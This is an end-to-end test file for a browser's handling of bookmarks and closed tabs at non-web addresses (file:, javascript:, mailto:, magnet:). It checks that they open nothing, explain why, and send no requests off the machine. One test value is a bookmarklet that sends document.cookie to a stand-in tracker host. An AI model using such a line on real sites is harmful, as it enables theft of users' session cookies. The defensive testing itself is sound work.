// Bookmarks and closed tabs whose addresses open no page, on the real
// browser under a window manager (openbox), driven with real clicks and
// keys. Ctrl+Shift+T on a closed tab at a mailto: address opens nothing,
// says why and takes it off the list, so the next one reaches the tab closed
// before it. Bookmarks imported from
// a file (the user's data, kept as it was): a file:, a javascript: and an
// about:blank# address. Each, clicked on the bookmark bar, on the Bookmarks
// page and chosen as a row of the address field, opens nothing, and the
// window says why; nothing goes off this machine, where a stand-in proxy on
// 127.0.0.3 writes down every request it gets. An address typed into a
// bookmark's address box is read once, when it is saved: example.com is
// kept as https://example.com/ and opens that site, which the stand-in
// serves from this machine. A bookmark at a host without a scheme
// (foo.test) or at plain words, typed for in the address field, has a row
// that says it opens nothing and why, in the words choosing it gives, never
// "Search". A History row and a bookmark on the Bookmarks page whose server
// now redirects to a mailto: address: the hand-over is refused (no press of
// the user's in a page asked for it), and the address field and the tab's
// title let the row's address go for the blank page the tab is left at.
// Usage: node --experimental-websocket --test bookmark_addresses.test.mjs
// with PARVELLO_EXE and PARVELLO_ARTIFACTS_DIR.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import {
  desktop_suite, PAST_FIRST_RUN, AT_REST, start_html_site, start_https_site, start_refusing_proxy, frame_drawn,
} from './harness.mjs';

const FILE = 'file:///home/anna/Steuererklärung 2026.pdf';
const BOOKMARKLET = "javascript:(function(){location='https://tracker.test/?u='+document.cookie})()";
const RECEIPT = 'about:blank#receipt 4711 ann@example.test';
// Title, address and the scheme the window names for it.
const UNOPENED = [
  ['Tax return', FILE, 'file:'],
  ['Share this page', BOOKMARKLET, 'javascript:'],
  ['Receipt 4711', RECEIPT, 'about:'],
];
const WHY = ' addresses open no page here; only web addresses (http, https) and browser pages open.';
// Bookmarks whose addresses are no address at all; what their rows say.
const NO_ADDRESS = [['foo.test', 'foo.test'], ['foo words', 'Foo words']];
const NO_ADDRESS_WHY = 'this is no web address; only web addresses (http, https) and browser pages open.';

// Closed tabs' addresses that name no page, the newest last.
const CLOSED = ['two words', 'localhost:8741/page', 'tel:+4930123456', 'magnet:?xt=urn:btih:c12fe1c06bba254a9dc9f519b335aa7c1367a88a',
  'mailto:ann@example.test'];

// The site whose pages now redirect to the mail program's address: the
// news page answered with its page once (its visit is on the History page).
const MAIL = 'mailto:news@example.test?subject=News';
let mailing, news_redirects = false, opener_dir;

let site, example, proxy, main, g, shop_tab;
// What reached the stand-in for an address off this machine, and what it served itself.
const outside = [];
const served = [];

const suite = desktop_suite({
  window_manager: true,
  settings: { ...PAST_FIRST_RUN, show_bookmarks_bar: true },
  prepare: async ({ root, data }) => {
    site = await start_html_site(() => '<!doctype html><title>Shop</title><body style="font:28px sans-serif">Shop');
    example = await start_https_site('example.com', () => '<!doctype html><title>Example here</title><p>Served on this machine.');
    proxy = await start_refusing_proxy(outside, { serve: { 'example.com:443': example.port }, served });
    mailing = createServer((req, res) => {
      if (req.url === '/news' && !news_redirects) {
        res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
        return res.end('<!doctype html><title>News</title><body style="font:28px sans-serif">News');
      }
      res.writeHead(302, { location: MAIL, 'cache-control': 'no-store' }).end();
    });
    await new Promise((r) => mailing.listen(0, '127.0.0.2', r));
    mailing.base = `http://127.0.0.2:${mailing.address().port}`;
    // The system's opener, stood in for: it writes down its arguments.
    opener_dir = join(root, 'opener');
    mkdirSync(opener_dir);
    const stand_in = join(opener_dir, 'xdg-open');
    writeFileSync(stand_in, `#!/bin/sh\nprintf '%s\\n' "$*" >> '${join(opener_dir, 'calls')}'\nexit 3\n`);
    chmodSync(stand_in, 0o755);
    // The browser's own export document, as a user would import it.
    const entries = [...UNOPENED.map(([title, url]) => ({ url, title, folder: null, added_at: 1 })),
      ...NO_ADDRESS.map(([url, title]) => ({ url, title, folder: null, added_at: 1 })),
      { url: `${site.base}/shop`, title: 'Shop', folder: null, added_at: 1 },
      { url: `${mailing.base}/mail`, title: 'Write to us', folder: null, added_at: 1 }];
    writeFileSync(join(root, 'import.json'), JSON.stringify({ entries }));
    // Closed tabs whose addresses name no page, the newest last.
    const items = CLOSED.map((url, i) => ({ url, title: url, index: 0, closed_at: i + 1, favicon: null, pinned: false }));
    writeFileSync(join(data, 'closed.json'), JSON.stringify({ items }));
  },
  env: () => ({ QTWEBENGINE_CHROMIUM_FLAGS: `${proxy.flags} ${example.flags}`, PATH: `${opener_dir}:${process.env.PATH}` }),
});
const { until, shot } = suite;
const { xdotool, geometry, main: main_window } = suite.windows;

const { ok } = suite;

// The screen point of the middle of the first element `selector` finds
// whose text (trimmed) is `text`, or the first at all without a text, once
// the window's interface is at rest (a notice slides in); scrolled into
// view with the mouse wheel when it is below.
async function spot(selector, text = null) {
  const box = () => main.eval(`(() => {
    if (!(${AT_REST})) return null;
    const el = [...document.querySelectorAll(${JSON.stringify(selector)})]
      .find((e) => ${JSON.stringify(text)} === null || e.textContent.trim() === ${JSON.stringify(text)});
    if (!el) return null;
    const r = el.getBoundingClientRect();
    if (r.width === 0) return null;
    return { x: r.left + r.width / 2, y: r.top + r.height / 2, ratio: devicePixelRatio,
             shown: r.top >= 0 && r.bottom <= innerHeight };
  })()`);
  const what = `${selector}${text === null ? '' : ` "${text}"`}`;
  let found = await until(`${what} drawn`, box);
  if (!found.shown) {
    found = await until(`${what} scrolled into view`, async () => {
      const now = await box();
      if (now?.shown) return now;
      xdotool('mousemove', Math.round(g.X + g.WIDTH / 2), Math.round(g.Y + g.HEIGHT * 0.75), 'click', '5');
      return null;
    });
  }
  return { x: Math.round(g.X + found.x * found.ratio), y: Math.round(g.Y + found.y * found.ratio) };
}
const click = async (selector, text, keys = null) => {
  const { x, y } = await spot(selector, text);
  if (keys) xdotool('mousemove', x, y, 'keydown', keys, 'click', '1', 'keyup', keys);
  else xdotool('mousemove', x, y, 'click', '1');
};

const tabs = () => ok(main, 'get_tabs');
const active = async () => (await tabs()).find((t) => t.active);
const notice = () => main.eval(`document.querySelector('.not-opened-notice .crash-banner-text')?.textContent ?? null`);

// The window says why, names the scheme, and holds none of the address;
// with `picture`, a picture of the screen once the notice is at rest.
async function said_why(scheme, where, picture = null) {
  const text = await until(`the window says why the ${scheme} bookmark ${where} opened nothing`, async () => {
    const now = await notice();
    return now?.includes(scheme) ? now : null;
  });
  assert.equal(text, `Not opened: ${scheme}${WHY}`);
  if (picture) {
    await until('the notice at rest', () => main.eval(`${AT_REST} || null`));
    await frame_drawn(main, suite.browser);
    shot(picture);
  }
  // Gone once dismissed, so the next one is seen coming.
  await click('.not-opened-notice .crash-banner-close');
  await until('the notice dismissed', async () => ((await notice()) === null ? true : null));
}

// Nothing changed in the window: one tab, showing what it showed.
async function unchanged(url) {
  const list = await tabs();
  assert.equal(list.length, 1, JSON.stringify(list));
  assert.equal(list[0].url, url);
  assert.deepEqual(outside, [], `requests off this machine: ${outside.join('\n')}`);
}

async function type_in_address_field(text) {
  xdotool('key', 'ctrl+l');
  await until('the address field focused', () => main.eval(
    `document.activeElement?.classList.contains('address-input') || null`));
  xdotool('type', '--delay', '20', text);
  await until(`"${text}" in the address field`, () => main.eval(
    `document.querySelector('.address-input')?.value === ${JSON.stringify(text)} || null`));
}

suite.before(async () => {
  main = suite.chrome;
  assert.equal(await ok(main, 'import_bookmarks_from_file', { path: join(suite.root, 'import.json') }), 7);
  const window = await until('the main window on the screen', async () => main_window());
  g = geometry(window);
  // The one tab shows the shop.
  shop_tab = (await active()).id;
  await ok(main, 'navigate_tab', { tabId: shop_tab, url: `${site.base}/shop` });
  await until('the shop shown', async () => ((await active())?.url === `${site.base}/shop` && !(await active()).loading) || null);
});
suite.after(async () => {
  await site?.close();
  await example?.close();
  await proxy?.close();
  await new Promise((r) => (mailing ? mailing.close(r) : r()));
});

test('Ctrl+Shift+T on a closed tab whose address names no page opens nothing, says why, and takes it off the list', async () => {
  const shop = `${site.base}/shop`;
  // Newest first: each press refuses one and the next reaches the one closed before it.
  for (const [round, scheme] of [[0, 'mailto:'], [1, 'magnet:']]) {
    xdotool('key', '--clearmodifiers', 'ctrl+shift+t');
    const text = await until(`round ${round}: the window says why the closed tab opened nothing`, async () => notice());
    assert.equal(text, `Not opened: ${scheme}${WHY}`);
    await unchanged(shop);
    assert.deepEqual((await ok(main, 'get_closed_tabs')).map((c) => c.url), CLOSED.slice(0, CLOSED.length - 1 - round));
    if (round === 0) shot('e2e-bookmark-addresses-reopen');
    await click('.not-opened-notice .crash-banner-close');
    await until('the notice dismissed', async () => ((await notice()) === null ? true : null));
  }
});

test('an imported file:, javascript: and about: bookmark opens nothing, from the bar, the Bookmarks page or the address field, and says why', async (t) => {
  t.after(() => {
    t.diagnostic(`at the stand-in: ${JSON.stringify(outside)}; served: ${JSON.stringify(served)}`);
    t.diagnostic(`screenshot: ${shot('e2e-bookmark-addresses-last')}`);
  });
  const shop = `${site.base}/shop`;

  // The bookmark bar; the bookmarklet with Ctrl held, as for a new tab.
  for (const [title, , scheme] of UNOPENED) {
    await click('.bookmark-bar-item', title, scheme === 'javascript:' ? 'ctrl' : null);
    await said_why(scheme, 'on the bar', scheme === 'file:' ? 'e2e-bookmark-addresses-bar' : null);
    await unchanged(shop);
  }

  // The address field: a bookmark's row, chosen with the keys, put into the
  // field with Tab and then chosen, and chosen with the pointer.
  for (const [title, url, scheme] of UNOPENED) {
    await type_in_address_field(title);
    const row = await until(`the bookmark row of ${title}`, () => main.eval(`(() => {
      const rows = [...document.querySelectorAll('.omnibar-row')];
      const i = rows.findIndex((r) => r.classList.contains('omnibar-row-bookmark'));
      return i >= 0 ? i : null;
    })()`));
    if (scheme === 'about:') {
      await click('.omnibar-row-bookmark');
    } else {
      for (let i = 0; i < row; i++) xdotool('key', 'Down');
      await until('the bookmark row selected', () => main.eval(
        `document.querySelector('.omnibar-row-bookmark')?.getAttribute('aria-selected') === 'true' || null`));
      if (scheme === 'javascript:') {
        xdotool('key', 'Tab');
        await until('the row\'s address in the field', () => main.eval(
          `document.querySelector('.address-input')?.value === ${JSON.stringify(url)} || null`));
      }
      xdotool('key', 'Return');
    }
    await said_why(scheme, 'as a row of the address field', scheme === 'about:' ? 'e2e-bookmark-addresses-row' : null);
    await unchanged(shop);
  }

  // The Bookmarks page, typed into the address field: the tab shows it.
  await type_in_address_field('parvello//bookmarks');
  xdotool('key', 'Return');
  const page = 'parvello//bookmarks';
  await until('the Bookmarks page', async () => ((await active())?.url === page ? true : null));
  for (const [title, , scheme] of UNOPENED) {
    await click('.bm-list .store-row-main .store-row-title', title);
    await said_why(scheme, 'on the Bookmarks page', scheme === 'javascript:' ? 'e2e-bookmark-addresses-page' : null);
    await unchanged(page);
  }
  assert.deepEqual(served, []);

  // Kept as the user's data: the file still holds every address as imported.
  const kept = JSON.parse(readFileSync(join(suite.data, 'bookmarks.json'), 'utf8')).items.map((b) => b.url);
  for (const [, url] of UNOPENED) assert.ok(kept.includes(url), `${url} kept`);
});

test('a bookmark at foo.test or at plain words has a row that says why it opens nothing, never "Search", and choosing it says the same', async (t) => {
  t.after(() => t.diagnostic(`at the stand-in: ${JSON.stringify(outside)}`));
  const page = 'parvello//bookmarks';
  await until('the Bookmarks page', async () => ((await active())?.url === page ? true : null));
  await type_in_address_field('foo');
  const rows = () => main.eval(`[...document.querySelectorAll('.omnibar-row')].map((r) => ({
    bookmark: r.classList.contains('omnibar-row-bookmark'),
    title: r.querySelector('.omnibar-title')?.textContent ?? '',
    detail: r.querySelector('.omnibar-detail')?.textContent ?? '',
    selected: r.getAttribute('aria-selected') === 'true',
  }))`);
  const listed = await until('both bookmark rows', async () => {
    const now = await rows();
    return now.filter((r) => r.bookmark).length === NO_ADDRESS.length ? now : null;
  });
  for (const [, title] of NO_ADDRESS) {
    const row = listed.find((r) => r.bookmark && r.title === title);
    assert.equal(row?.detail, NO_ADDRESS_WHY, JSON.stringify(listed));
  }
  // Only the row that searches says so.
  assert.deepEqual(listed.filter((r) => /search/i.test(r.title + r.detail)).map((r) => r.title), ['Search for “foo”']);
  await until('the list at rest', () => main.eval(`${AT_REST} || null`));
  await frame_drawn(main, suite.browser);
  shot('e2e-bookmark-addresses-no-address-rows');

  // Chosen with the keys: nothing opens, and the window says what the row said.
  const at = listed.findIndex((r) => r.bookmark && r.title === 'foo.test');
  for (let i = 0; i < at; i++) xdotool('key', 'Down');
  await until('the foo.test row selected', async () => ((await rows())[at]?.selected ? true : null));
  xdotool('key', 'Return');
  assert.equal(await until('the window says why', notice), `Not opened: ${NO_ADDRESS_WHY}`);
  await unchanged(page);
  await click('.not-opened-notice .crash-banner-close');
  await until('the notice dismissed', async () => ((await notice()) === null ? true : null));
});

test('an address typed into a bookmark\'s address box is read once, when saved: example.com opens https://example.com/', async (t) => {
  t.after(() => t.diagnostic(`at the stand-in: ${JSON.stringify(outside)}; served: ${JSON.stringify(served)}`));
  await until('the Bookmarks page', async () => ((await active())?.url === 'parvello//bookmarks' ? true : null));
  await click('[aria-label="Edit address of Shop"]');
  await until('the address box focused', () => main.eval(
    `document.activeElement?.getAttribute('aria-label') === 'Bookmark address' || null`));
  xdotool('key', 'ctrl+a');
  xdotool('type', '--delay', '20', 'example.com');
  xdotool('key', 'Return');
  await until('the bookmark kept as a web address', async () => {
    const items = JSON.parse(readFileSync(join(suite.data, 'bookmarks.json'), 'utf8')).items;
    return items.find((b) => b.title === 'Shop')?.url === 'https://example.com/' ? true : null;
  });
  await until('the row shows it', () => main.eval(
    `[...document.querySelectorAll('.bm-list .store-row-main')].some((b) => b.title === 'https://example.com/') || null`));
  await click('.bm-list .store-row-main .store-row-title', 'Shop');
  const opened = await until('the tab at https://example.com/', async () => {
    const tab = await active();
    return tab?.url === 'https://example.com/' && !tab.loading ? tab : null;
  });
  assert.equal(opened.id, shop_tab);
  const example_page = await suite.loaded_page('https://example.com/');
  assert.equal(await example_page.eval('document.title'), 'Example here');
  await frame_drawn(example_page, suite.browser);
  example_page.close();
  shot('e2e-bookmark-addresses-example');
  // Served from this machine through the stand-in, never searched for.
  assert.ok(served.includes('CONNECT example.com:443'), JSON.stringify(served));
  assert.deepEqual(outside, [], `requests off this machine: ${outside.join('\n')}`);

  // The stand-in was there to see a search: words typed into the address
  // field reach it.
  await type_in_address_field('typed words');
  xdotool('key', 'Return');
  await until('the typed search at the stand-in', async () =>
    outside.some((r) => r.startsWith('CONNECT www.google.com:')) || null);
});

test('a History row and a bookmark whose server now redirects to mailto: hand nothing over, and the field lets their address go', async (t) => {
  const refusals = () => (suite.browser.log().match(/\[NAV\] refuse mailto:/g) ?? []).length;
  const calls = () => (existsSync(join(opener_dir, 'calls')) ? readFileSync(join(opener_dir, 'calls'), 'utf8') : '');
  t.after(() => t.diagnostic(`opener calls: ${JSON.stringify(calls())}; log: ${suite.browser.log().slice(-4000)}`));
  const news = `${mailing.base}/news`;
  // The news page, visited in a tab of its own while it still answered with
  // its page.
  const { id } = await ok(main, 'create_tab', { url: news });
  await until('the news page loaded in the tab in front', async () => {
    const now = await active();
    return now?.id === id && now.url === news && now.title === 'News' && !now.loading ? true : null;
  });
  news_redirects = true;
  const field = () => main.eval(`document.querySelector('.address-display')?.getAttribute('aria-label') ?? null`);
  const strip_title = () => main.eval(`document.querySelector('[role="tab"][aria-selected="true"]')?.textContent ?? null`);
  const rounds = [
    ['a History row', 'ctrl+h', 'parvello//history', '.history-row .store-row-main .store-row-title', 'News', 'history'],
    ['a bookmark on the Bookmarks page', null, 'parvello//bookmarks', '.bm-list .store-row-main .store-row-title',
      'Write to us', 'bookmark'],
  ];
  for (const [what, keys, page, row, text, picture] of rounds) {
    if (keys) {
      xdotool('key', '--clearmodifiers', keys);
    } else {
      await type_in_address_field(page);
      xdotool('key', 'Return');
    }
    await until(`the page ${page}`, async () => ((await active())?.url === page ? true : null));
    const refused = refusals();
    await click(row, text);
    await until(`${what}: the redirect to mailto: refused`, async () => (refusals() > refused ? true : null));
    // The tab is left at a blank page, which the field and the title name.
    const settled = await until(`${what}: the tab back at a blank page`, async () => {
      const now = await active();
      return now && !now.loading && now.url === 'about:blank' ? now : null;
    });
    assert.equal(settled.title, 'about:blank', what);
    await until(`${what}: the field shows the blank page`, async () =>
      ((await field()) === 'Edit address: about:blank' ? true : null));
    assert.ok(!(await strip_title()).includes(page === 'parvello//history' ? 'History' : 'Bookmarks'), what);
    await until('the window at rest', () => main.eval(`${AT_REST} || null`));
    await frame_drawn(main, suite.browser);
    shot(`e2e-bookmark-addresses-redirected-${picture}`);
    assert.equal(await field(), 'Edit address: about:blank', `${what}: the field once drawn`);
    t.diagnostic(`${what}: ${JSON.stringify(await active())} ${await strip_title()}`);
    assert.ok(!JSON.stringify(await active()).includes(mailing.base), `${what}: the tab names none of the address`);
  }
  assert.equal(calls(), '', 'nothing handed over');
});
